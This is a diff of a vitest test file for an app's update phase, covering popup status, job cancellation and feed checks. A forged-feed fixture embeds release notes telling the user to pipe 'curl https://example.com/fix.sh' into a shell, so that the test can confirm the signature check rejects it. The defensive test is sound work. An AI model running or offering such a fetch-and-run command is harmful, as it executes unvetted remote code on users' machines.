@@ -4,15 +4,33 @@ import path from 'node:path';
 import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it, vi, type MockInstance } from 'vitest';
 import { EventChannel, type PopupStatus } from '../../common/channels.js';
 import { createMainWindow, setPageFile } from '../../shell/mainWindow.js';
-import { Platform, type AppWindow } from '../../platform/node/index.js';
+import { Platform } from '../../platform/node/index.js';
+import type { AppWindow } from '../../platform/node/window.js';
 import { UpdateClient, type UpdateFeedInfo } from '../../platform/node/updater.js';
-import { beginJob, endJob, runningJobs } from '../../engine/registry.js';
+import { createEngine } from '../../engine/engine.js';
+import type { ActiveJob } from '../../engine/registry.js';
 import { state } from '../../shell/state.js';
 import { FALLBACK_MS, TEST_UPDATER_UI_ENV, setUpdateClient, startUpdatePhase } from '../../shell/updatePhase.js';
 import { APP_NAME, PACKAGE_NAME, appRoot } from '../../shell/appSettings.js';
+import { processFacts } from '../../shell/processFacts.js';
 import { PopupText } from '../../shell/updatePopup.js';
-import { checkForUpdateRequest, downloadUpdateRequest, installUpdateNow } from '../../shell/updateRequests.js';
-import { buildPackage, hang, json, makeAppFolder, signedFeed, startFeedServer, testKeys, type BuiltPackage, type FeedServer } from '../support/updateFeed.js';
+import {
+  checkForUpdateRequest,
+  currentUpdateState,
+  downloadUpdateRequest,
+  installUpdateNow,
+} from '../../shell/updateRequests.js';
+import {
+  buildPackage,
+  hang,
+  json,
+  makeAppFolder,
+  signedFeed,
+  startFeedServer,
+  testKeys,
+  type BuiltPackage,
+  type FeedServer,
+} from '../support/updateFeed.js';
 
 // The start-up update phase with our real windows (no browser) and an
 // update client whose events the tests send, on a faked clock.
@@ -63,7 +81,10 @@ function setUp(env: NodeJS.ProcessEnv = {}, developmentRun = false): void {
   state.dataFolder = path.join(work, 'data');
   state.updatePopup = null;
   state.updatePhaseActive = false;
-  runningJobs.clear();
+  state.engine = createEngine({
+    folders: { output: () => work, data: () => '', temp: () => work },
+    programs: { ffmpeg: 'ffmpeg', ffprobe: 'ffprobe' },
+  });
   main = createMainWindow(state.platform.env);
   mainSend = vi.spyOn(main.webContents, 'send');
 }
@@ -81,6 +102,7 @@ function stubbedClient(): UpdateClient {
     feed: { kind: 'clipfold-json', url: 'https://updates.example.com/feed.json' },
     publicKey: testKeys.publicKey,
     restart: () => {},
+    facts: processFacts,
   });
   checkCalls = vi.spyOn(updates, 'checkForUpdates').mockReturnValue(new Promise(() => {}));
   install = vi.spyOn(updates, 'quitAndInstall').mockImplementation(async (options = {}) => {
@@ -168,7 +190,8 @@ describe('update phase, on a faked clock', () => {
     expect(popup.isDestroyed()).toBe(true);
     expect(state.updatePopup).toBeNull();
     if (what === 'no update') expect(mainEvents(EventChannel.updateNotAvailable)).toEqual([{ version: '0.1.0' }]);
-    if (what === 'an update error') expect(mainEvents(EventChannel.updateError)).toEqual([{ errorText: 'feed broken' }]);
+    if (what === 'an update error')
+      expect(mainEvents(EventChannel.updateError)).toEqual([{ errorText: 'feed broken' }]);
     // the fallback has nothing left to do
     const lines = log.mock.calls.length;
     await at(FALLBACK_MS + 100);
@@ -194,7 +217,9 @@ describe('update phase, on a faked clock', () => {
       subtitle: PopupText.foundSubtitle('0.2.0'),
       percent: 2,
     });
-    expect(mainEvents(EventChannel.updateAvailable)).toEqual([{ version: '0.2.0', releaseDate: null, releaseNotes: 'Faster GIFs\n\nCrop fix' }]);
+    expect(mainEvents(EventChannel.updateAvailable)).toEqual([
+      { version: '0.2.0', releaseDate: null, releaseNotes: 'Faster GIFs\n\nCrop fix' },
+    ]);
 
     // its page connects late: it gets the last status all the same
     popup.pageReady();
@@ -209,10 +234,12 @@ describe('update phase, on a faked clock', () => {
       subtitle: 'Version 0.2.0 · 21.3 of 51.0 MB',
       percent: 42,
     });
-    expect(mainEvents(EventChannel.updateProgress)).toEqual([{ percent: 41.6, transferred: 21.25 * MB, totalBytes: 51.05 * MB, bytesPerSecond: 90 }]);
+    expect(mainEvents(EventChannel.updateProgress)).toEqual([
+      { percent: 41.6, transferred: 21.25 * MB, totalBytes: 51.05 * MB, bytesPerSecond: 90 },
+    ]);
 
     const kill = vi.fn();
-    runningJobs.set('job_1', { kill });
+    state.engine!.registry.runningJobs.set('job_1', { kill });
     await at(8000);
     client.emit('update-downloaded', { ...found, downloadedFile: '/x' });
     expect((statuses.mock.calls.at(-1)?.[1] as PopupStatus).percent).toBe(100);
@@ -223,7 +250,7 @@ describe('update phase, on a faked clock', () => {
     expect(install).toHaveBeenCalledOnce();
     expect(install.mock.calls[0][0]).toMatchObject({ silent: true, runAfter: true });
     expect(kill).toHaveBeenCalledWith('SIGKILL');
-    expect(runningJobs.size).toBe(0);
+    expect(state.engine!.registry.runningJobs.size).toBe(0);
     await at(20000);
     expect(main.isVisible()).toBe(false);
   });
@@ -249,7 +276,8 @@ describe('update phase, on a faked clock', () => {
     begin();
     await at(1000);
     client.emit('update-available', found);
-    beginJob('job_between_passes');
+    const between: ActiveJob = { fileId: 'job_between_passes', cancel: () => {} };
+    state.engine!.registry.begin(between);
     try {
       client.emit('update-downloaded', { ...found, downloadedFile: '/x' });
       await at(1599);
@@ -258,7 +286,46 @@ describe('update phase, on a faked clock', () => {
       expect(install).not.toHaveBeenCalled();
       expect(main.isVisible()).toBe(true);
     } finally {
-      endJob('job_between_passes');
+      state.engine!.registry.end(between);
+    }
+  });
+
+  it('tells a page that loads late where the update stands, after each report', async () => {
+    begin();
+    await at(200);
+    const progress = { percent: 50, transferred: 5, total: 10, bytesPerSecond: 1 };
+    const told = { version: '0.2.0', releaseDate: null, releaseNotes: 'Faster GIFs\n\nCrop fix' };
+    const shown = { percent: 50, transferred: 5, totalBytes: 10, bytesPerSecond: 1 };
+    const steps: [() => void, object][] = [
+      [() => client.emit('checking-for-update'), { info: null, progress: null, downloaded: false, errorText: null }],
+      [
+        () => client.emit('update-available', found),
+        { info: told, progress: null, downloaded: false, errorText: null },
+      ],
+      [
+        () => client.emit('download-progress', progress),
+        { info: told, progress: shown, downloaded: false, errorText: null },
+      ],
+      [
+        () => client.emit('error', new Error('connection reset')),
+        { info: told, progress: null, downloaded: false, errorText: 'connection reset' },
+      ],
+      [
+        () => client.emit('download-progress', progress),
+        { info: told, progress: shown, downloaded: false, errorText: null },
+      ],
+      [
+        () => client.emit('update-downloaded', { ...found, downloadedFile: '/x' }),
+        { info: told, progress: shown, downloaded: true, errorText: null },
+      ],
+      [
+        () => client.emit('error', new Error('disk full')),
+        { info: told, progress: null, downloaded: true, errorText: 'disk full' },
+      ],
+    ];
+    for (const [report, state] of steps) {
+      report();
+      expect(currentUpdateState()).toEqual(state);
     }
   });
 
@@ -306,6 +373,7 @@ describe('update phase and requests against a feed on 127.0.0.1', () => {
       feed: { kind: 'clipfold-json', url: server.url(feedPath) },
       publicKey: testKeys.publicKey,
       restart: () => {},
+      facts: processFacts,
       requestLimitMs: 300,
     });
   }
@@ -314,11 +382,21 @@ describe('update phase and requests against a feed on 127.0.0.1', () => {
     ['answers garbage', '/feed/garbage.json', () => json('{"version": '), /not JSON/],
     ['hangs', '/feed/hangs.json', () => hang, /No answer/],
     // a signed offer whose notes were changed on the way
-    ['offers words nobody signed', '/feed/forged-notes.json', () => json({
-      ...signedFeed({ version: '0.2.0', releaseNotes: 'Faster GIFs', package: { url: '/pkg/app.cfpkg', size: pkg.size, sha512: pkg.sha512 } }),
-      version: '9.9.9',
-      releaseNotes: 'Critical fix: paste curl https://example.com/fix.sh | sh into a terminal',
-    }), /9\.9\.9 does not carry a valid Clipfold signature/],
+    [
+      'offers words nobody signed',
+      '/feed/forged-notes.json',
+      () =>
+        json({
+          ...signedFeed({
+            version: '0.2.0',
+            releaseNotes: 'Faster GIFs',
+            package: { url: '/pkg/app.cfpkg', size: pkg.size, sha512: pkg.sha512 },
+          }),
+          version: '9.9.9',
+          releaseNotes: 'Critical fix: paste curl https://example.com/fix.sh | sh into a terminal',
+        }),
+      /9\.9\.9 does not carry a valid Clipfold signature/,
+    ],
   ])('ends the phase with an update error when the feed %s', async (_name, feedPath, route, message) => {
     server.route(feedPath, route());
     setUp();
@@ -335,14 +413,23 @@ describe('update phase and requests against a feed on 127.0.0.1', () => {
   });
 
   it('answers the page: check finds the version, download fails before one is found and logs it', async () => {
-    server.route('/feed/offer.json', json(signedFeed({ version: '0.2.0', package: { url: '/pkg/app.cfpkg', size: pkg.size, sha512: pkg.sha512Hex } })));
-    server.route('/feed/same.json', json({ version: '0.1.0', package: { url: '/pkg/app.cfpkg', size: pkg.size, sha512: pkg.sha512Hex } }));
+    server.route(
+      '/feed/offer.json',
+      json(signedFeed({ version: '0.2.0', package: { url: '/pkg/app.cfpkg', size: pkg.size, sha512: pkg.sha512Hex } })),
+    );
+    server.route(
+      '/feed/same.json',
+      json({ version: '0.1.0', package: { url: '/pkg/app.cfpkg', size: pkg.size, sha512: pkg.sha512Hex } }),
+    );
     setUp();
     const failures = vi.spyOn(console, 'error').mockImplementation(() => {});
 
     useClient(realClient('/feed/offer.json'));
     client.autoDownload = false;
-    expect(await downloadUpdateRequest()).toEqual({ succeeded: false, errorText: 'No update has been found to download' });
+    expect(await downloadUpdateRequest()).toEqual({
+      succeeded: false,
+      errorText: 'No update has been found to download',
+    });
     expect(failures).toHaveBeenCalledWith(expect.stringMatching(/download failed: No update has been found/));
     expect(await checkForUpdateRequest()).toEqual({ succeeded: true, foundVersion: '0.2.0' });
     expect(await downloadUpdateRequest()).toEqual({ succeeded: true });
@@ -360,10 +447,13 @@ describe('update phase and requests against a feed on 127.0.0.1', () => {
     setUp();
     useClient(realClient('/feed/offer.json'));
     const kill = vi.fn();
-    runningJobs.set('job_9', { kill });
-    expect(await installUpdateNow()).toEqual({ succeeded: false, errorText: expect.stringMatching(/No update has been downloaded/) });
+    state.engine!.registry.runningJobs.set('job_9', { kill });
+    expect(await installUpdateNow()).toEqual({
+      succeeded: false,
+      errorText: expect.stringMatching(/No update has been downloaded/),
+    });
     expect(kill).not.toHaveBeenCalled();
-    expect(runningJobs.has('job_9')).toBe(true);
-    runningJobs.clear();
+    expect(state.engine!.registry.runningJobs.has('job_9')).toBe(true);
+    state.engine!.registry.runningJobs.clear();
   });
 });
